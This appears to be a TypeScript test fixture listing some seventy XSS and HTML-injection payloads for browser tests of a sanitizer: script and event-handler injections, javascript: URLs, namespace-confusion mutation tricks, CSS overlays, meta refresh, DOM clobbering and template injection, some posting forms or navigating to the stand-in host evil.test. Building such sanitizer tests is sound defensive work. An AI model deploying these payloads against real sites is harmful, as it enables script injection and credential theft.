/**
 * HTML a hostile page, article text or coupon condition could carry. Code in them calls `__xss()` (or `alert`), so a
 * browser test sees whether anything ran; "evil.test" is the outside site a navigation or a submit would reach.
 */
export interface XssPayload {
  /**
   * A short label for the markup trick in html. No two entries of the list share a name, and a new
   * entry should keep to that, so that a result can be traced to one payload.
   */
  readonly name: string;
  /**
   * The raw fragment, to be parsed exactly as written. Many entries are malformed on purpose, with
   * unquoted attributes, unclosed tags or stray end tags, because the way an HTML parser repairs
   * them is the point. In "svg closing p" the lone end tag makes the parser leave the SVG, after
   * which the style element is read under HTML rules and its text ends earlier than it seems to.
   * Tidying or reformatting such markup would turn it into a different and weaker case.
   */
  readonly html: string;
}

/**
 * Holds no space, quote or angle bracket, because it is pasted into several contexts. In an
 * unquoted attribute such as onerror=__xss() a space would end the value, and a quote would close
 * a quoted href or the single-quoted string in "template injection text". The function is expected
 * as a global of the page; the srcdoc entry puts "parent." in front of it, since that script runs
 * inside the frame and has to reach the page around it.
 */
const RUN = "__xss()";
/**
 * Has no trailing slash, so entries can append a path of their own, and no character that would
 * end an unquoted attribute value. The .test ending is reserved for testing, so no public site is
 * registered under it. Entries using it concern loading, submitting or navigating, where a result
 * shows up as a request or a change of page, not as a call of __xss().
 */
const EVIL = "https://evil.test";

/**
 * Entries are grouped by the route they take. Several carry no script call, such as the overlay,
 * margin and popover ones, so a check that only waits for __xss() learns nothing from them; their
 * effect is on layout or navigation. Some rely on a second decoding: removing the inner tag once
 * from "split script" joins the outer halves into a new script tag, and the tab entity in the
 * mixed-case link is dropped by URL parsing. Double backslashes give one in the markup. The corpus
 * test requires at least fifty entries.
 */
export const XSS_PAYLOADS: readonly XssPayload[] = [
  // Scripts.
  { name: "script", html: `<script>${RUN}</script><p>ก่อน</p>` },
  { name: "script src", html: `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>ข้อความ` },
  { name: "script in svg", html: `<svg><script>${RUN}</script></svg>` },
  { name: "split script", html: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
  // Event handlers.
  { name: "img onerror", html: `<img src=x onerror=${RUN}>` },
  { name: "svg onload", html: `<svg onload=${RUN}></svg>` },
  { name: "body onload", html: `<body onload=${RUN}>หน้า</body>` },
  { name: "details ontoggle", html: `<details open ontoggle=${RUN}><summary>s</summary>x</details>` },
  { name: "video source onerror", html: `<video><source onerror=${RUN}></video>` },
  { name: "audio onerror", html: `<audio src=x onerror=${RUN}></audio>` },
  { name: "autofocus onfocus", html: `<input autofocus onfocus=${RUN}><select autofocus onfocus=${RUN}></select>` },
  { name: "mouse handlers", html: `<div onmouseover=${RUN} onclick=${RUN} onpointerdown=${RUN}>แตะ</div>` },
  { name: "svg animate onbegin", html: `<svg><animate onbegin=${RUN} attributeName=x dur=1s></svg>` },
  { name: "marquee onstart", html: `<marquee onstart=${RUN}>x</marquee>` },
  { name: "handler with entities", html: `<img src=x o&#110;error=${RUN}><img src=x onerror&#x3d;${RUN}>` },
  // Script addresses in every attribute that takes one.
  { name: "a javascript", html: `<a href="javascript:${RUN}">ลิงก์</a>` },
  {
    name: "a javascript, tab and case",
    html: `<a href="JaVa&#x09;ScRiPt:${RUN}">ลิงก์</a><a href=" javascript:${RUN}">2</a>`,
  },
  { name: "a data html", html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">ข้อมูล</a>` },
  { name: "a vbscript", html: `<a href="vbscript:msgbox(1)">vb</a>` },
  { name: "area javascript", html: `<map name=m><area shape=rect coords=0,0,50,50 href="javascript:${RUN}"></map>` },
  {
    name: "img src javascript",
    html: `<img src="javascript:${RUN}"><img src="data:image/svg+xml,<svg onload=${RUN}>">`,
  },
  { name: "img srcset", html: `<img src=a.png srcset="javascript:${RUN} 1x, data:text/html,x 2x">` },
  { name: "iframe src", html: `<iframe src="javascript:${RUN}"></iframe><iframe src="${EVIL}"></iframe>` },
  { name: "iframe srcdoc", html: `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>` },
  {
    name: "object data",
    html: `<object data="javascript:${RUN}"></object><object type=text/html data=${EVIL}></object>`,
  },
  { name: "embed src", html: `<embed src="javascript:${RUN}">` },
  { name: "video poster", html: `<video poster="javascript:${RUN}"></video>` },
  { name: "svg a xlink:href", html: `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>แตะ</text></a></svg>` },
  {
    name: "svg use href",
    html: `<svg><use href="data:image/svg+xml,<svg id='x'><image href='x' onerror='${RUN}'/></svg>#x"/></svg>`,
  },
  {
    name: "svg set href",
    html: `<svg><set attributeName=href to="javascript:${RUN}"/><a><text y=20>x</text></a></svg>`,
  },
  { name: "math href", html: `<math><mi href="javascript:${RUN}">x</mi></math>` },
  {
    name: "cite and background",
    html: `<blockquote cite="javascript:${RUN}">q</blockquote><table background="javascript:${RUN}"><tr><td>t</td></tr></table>`,
  },
  { name: "ping", html: `<a href="#top" ping="${EVIL}/ping">x</a>` },
  // Forms.
  {
    name: "form to outside",
    html: `<form action=${EVIL}/steal method=post><input name=pin type=password><button>ส่ง</button></form>`,
  },
  {
    name: "formaction",
    html: `<button form=f formaction="javascript:${RUN}">x</button><input type=submit formaction=${EVIL}>`,
  },
  { name: "isindex", html: `<isindex action="javascript:${RUN}" type=image src=x>` },
  { name: "input image onerror", html: `<input type=image src=x onerror=${RUN}>` },
  // Styles.
  { name: "style url javascript", html: `<div style="background:url(javascript:${RUN})">x</div>` },
  {
    name: "style fixed overlay",
    html: `<div style="position:fixed;inset:0;z-index:99999;background:#f00">ฟรี! กดที่นี่</div>`,
  },
  {
    name: "style fixed important",
    html: `<div style="position: fixed !important; top: 0; left: 0; width: 100vw; height: 100vh">x</div>`,
  },
  { name: "style escaped url", html: `<div style="background-image:u\\72l(${EVIL}/x.png)">x</div>` },
  {
    name: "style transform out",
    html: `<div style="transform:translateY(-600px);background:#f00;height:80px">บน</div>`,
  },
  {
    name: "style negative margin",
    html: `<div style="margin-top:-2000px;margin-left:-500px;background:#f00;height:120px">บน</div>`,
  },
  { name: "style wide float", html: `<div style="float:left;width:4000px;height:4000px;background:#f00">กว้าง</div>` },
  {
    name: "style sheet",
    html: `<style>*{display:none!important}</style><link rel=stylesheet href=${EVIL}/x.css><p>x</p>`,
  },
  {
    name: "style expression",
    html: `<div style="width:expression(${RUN});behavior:url(x.htc);-moz-binding:url(x)">x</div>`,
  },
  { name: "svg style import", html: `<svg><style>@import url(${EVIL}/x.css); *{fill:red}</style></svg>` },
  // Namespace confusion and parser mutation.
  { name: "svg p style", html: `<svg><p><style><img src=x onerror=${RUN}></style></p></svg>` },
  { name: "math mglyph style", html: `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>` },
  { name: "svg closing p", html: `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">` },
  {
    name: "math textarea",
    html: `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RUN} src=1>">`,
  },
  { name: "form math", html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>` },
  { name: "foreignObject", html: `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>` },
  { name: "noscript", html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>` },
  {
    name: "template",
    html: `<template><img src=x onerror=${RUN}></template><template><script>${RUN}</script></template>`,
  },
  {
    name: "noembed noframes",
    html: `<noembed><img title="</noembed><img src onerror=${RUN}>"></noembed><noframes><img title="</noframes><img src onerror=${RUN}>">`,
  },
  {
    name: "xmp title textarea",
    html: `<xmp><img title="</xmp><img src onerror=${RUN}>"></xmp><title><img title="</title><img src onerror=${RUN}>"></title>`,
  },
  { name: "comment breakout", html: `<!--<img src="--><img src=x onerror=${RUN}//">` },
  { name: "cdata", html: `<svg><![CDATA[><img src=x onerror=${RUN}>]]></svg>` },
  // Document-level tags.
  { name: "meta refresh", html: `<meta http-equiv="refresh" content="0;url=${EVIL}/">ข้อความ` },
  { name: "meta refresh javascript", html: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">` },
  { name: "base href", html: `<base href="${EVIL}/"><a href="/x">ภายใน</a><img src="/y.png">` },
  { name: "base javascript", html: `<base href="javascript:${RUN}//"><a href="/x">x</a>` },
  { name: "frameset", html: `<frameset onload=${RUN}><frame src=${EVIL}></frameset>` },
  { name: "portal and dialog", html: `<portal src=${EVIL}></portal><dialog open style="position:fixed">กล่อง</dialog>` },
  { name: "popover", html: `<div popover id=pop>โฆษณา</div><button popovertarget=pop>เปิด</button>` },
  // Links that would take the app away.
  { name: "target top", html: `<a href="${EVIL}/" target=_top>ไปที่อื่น</a><a href="${EVIL}/" target=_self>2</a>` },
  {
    name: "intent and custom schemes",
    html: `<a href="intent://x#Intent;end">app</a><a href="market://details?id=x">m</a><a href="file:///etc/passwd">f</a>`,
  },
  // Clobbering the page's globals.
  {
    name: "clobber document",
    html: `<img name=cookie><img name=getElementById><form name=body></form><embed name=localStorage>`,
  },
  {
    name: "clobber window",
    html: `<a id=__fixoraOpenPath href=x>a</a><img id=location><div id=root>r</div><a id=__proto__>p</a>`,
  },
  { name: "clobber defaultView", html: `<a id=defaultView></a><a id=defaultView name=location href="${EVIL}">x</a>` },
  {
    name: "template injection text",
    html: `<div data-x="{{constructor.constructor('${RUN}')()}}">{{constructor.constructor('${RUN}')()}}</div>`,
  },
];
